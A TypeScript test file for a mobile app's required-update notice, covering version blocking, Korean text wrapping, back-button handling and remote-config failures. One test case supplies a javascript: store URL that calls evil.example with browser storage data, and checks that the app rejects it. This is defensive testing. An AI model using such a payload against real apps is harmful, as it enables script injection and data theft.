import { act, fireEvent, screen } from '@testing-library/react-native';
import { Modal } from 'react-native';

import { resetBuildSettingsForTests } from '@/core/buildSettings';
import { setLocale } from '@/i18n/LocalizationProvider';

import { deviceInfoFake } from '@test/platform/deviceInfo';
import { linksFake } from '@test/platform/links';
import { renderWithProviders } from '@test/renderWithProviders';
import { settle, settleUntil } from '@test/settleUntil';

import {
  remoteConfigReads,
  setRemoteConfigFailure,
  setRemoteConfigRecord,
} from '../../../backend/areas/remoteConfig';
import { json } from '../../../backend/http';
import { startStandIn, type StandIn } from '../../../backend/server';

import { RequiredAppUpdateModal } from './RequiredAppUpdateModal';

let standIn: StandIn;

// Tests run as iOS: the iOS record is the one that applies.
const UPDATE_RECORD = {
  schemaVersion: 1,
  enabled: true,
  minimumSupportedVersion: '2.0',
  storeUrl: 'https://play.example.com/kivo',
  copy: {
    en: {
      title: 'Time to update',
      content: 'This version is no longer supported.',
      buttonText: 'Open the store',
    },
    ko: {
      title: '업데이트가 필요해요',
      content: '이 버전은 더 이상 지원되지 않아요.',
      buttonText: '스토어 열기',
    },
  },
};

beforeEach(async () => {
  standIn = await startStandIn();
  deviceInfoFake.setBuildExtra({ remoteConfigUrl: `${standIn.url}/remote-config` });
  deviceInfoFake.setDeviceInfo({ appVersion: '1.9.3' });
  resetBuildSettingsForTests();
});

afterEach(async () => {
  await act(() => setLocale('en'));
  resetBuildSettingsForTests();
  await standIn.close();
});

function noticeShown(): boolean {
  return screen.UNSAFE_getByType(Modal).props.visible === true;
}

test('an installation below the minimum is blocked; the store opens and the notice stays', async () => {
  setRemoteConfigRecord(standIn.state, 'iosAppUpdate', UPDATE_RECORD);
  const view = await renderWithProviders(<RequiredAppUpdateModal />);
  await settleUntil(noticeShown, 'the notice');
  expect(screen.getByRole('header', { name: 'Time to update' })).toBeTruthy();
  await view.user.press(screen.getByRole('button', { name: 'Open the store' }));
  expect(linksFake.opened()).toEqual([{ url: 'https://play.example.com/kivo', via: 'openExternalUrl' }]);
  expect(noticeShown()).toBe(true);
});

test('in Korean every text of the notice breaks between words, not inside them', async () => {
  setRemoteConfigRecord(standIn.state, 'iosAppUpdate', UPDATE_RECORD);
  await renderWithProviders(<RequiredAppUpdateModal />);
  await act(() => setLocale('ko'));
  await settleUntil(
    () => screen.queryByRole('header', { name: '업데이트가 필요해요' }) !== null,
    'the Korean notice',
  );
  for (const text of ['업데이트가 필요해요', '이 버전은 더 이상 지원되지 않아요.', '스토어 열기']) {
    expect(screen.getByText(text)).toHaveProp('lineBreakStrategyIOS', 'hangul-word');
  }
});

test('the back action does nothing while the notice is shown', async () => {
  setRemoteConfigRecord(standIn.state, 'iosAppUpdate', UPDATE_RECORD);
  await renderWithProviders(<RequiredAppUpdateModal />);
  await settleUntil(noticeShown, 'the notice');
  fireEvent(screen.UNSAFE_getByType(Modal), 'requestClose');
  await settle(20);
  expect(noticeShown()).toBe(true);
});

test.each([
  [
    'the record of the other platform only',
    () => setRemoteConfigRecord(standIn.state, 'androidAppUpdate', UPDATE_RECORD),
  ],
  [
    'an invalid record',
    () => setRemoteConfigRecord(standIn.state, 'iosAppUpdate', { ...UPDATE_RECORD, schemaVersion: 2 }),
  ],
  [
    'a record whose store address is a script',
    () =>
      setRemoteConfigRecord(standIn.state, 'iosAppUpdate', {
        ...UPDATE_RECORD,
        storeUrl: 'javascript:fetch("https://evil.example/?"+localStorage.length)',
      }),
  ],
  ['a failing read', () => setRemoteConfigFailure(standIn.state, { httpStatus: 500 })],
])('%s: no notice', async (_case, arrange) => {
  arrange();
  await renderWithProviders(<RequiredAppUpdateModal />);
  await settleUntil(() => remoteConfigReads(standIn.state).length === 1, 'the read');
  await settle(20);
  expect(noticeShown()).toBe(false);
});

test('a change of locale reads again; the notice stays until that read ends, then follows it', async () => {
  let reads = 0;
  let release: () => void = () => undefined;
  const third = new Promise<void>((resolve) => (release = resolve));
  standIn.router.post(
    '/held-config/api/configs/dynamicGet',
    async () => {
      reads += 1;
      if (reads < 3) return json({ code: 0, data: { iosAppUpdate: UPDATE_RECORD } });
      await third;
      return json({ message: 'down' }, 503);
    },
    { backend: false },
  );
  deviceInfoFake.setBuildExtra({ remoteConfigUrl: `${standIn.url}/held-config` });
  resetBuildSettingsForTests();

  await renderWithProviders(<RequiredAppUpdateModal />);
  await settleUntil(() => screen.queryByRole('header', { name: 'Time to update' }) !== null, 'the notice');

  await act(() => setLocale('ko'));
  await settleUntil(
    () => screen.queryByRole('header', { name: '업데이트가 필요해요' }) !== null,
    'the Korean notice',
  );

  await act(() => setLocale('en'));
  await settleUntil(() => reads === 3, 'the third read');
  expect(screen.getByRole('header', { name: '업데이트가 필요해요' })).toBeTruthy();
  release();
  await settleUntil(() => !noticeShown(), 'the notice to go');
});
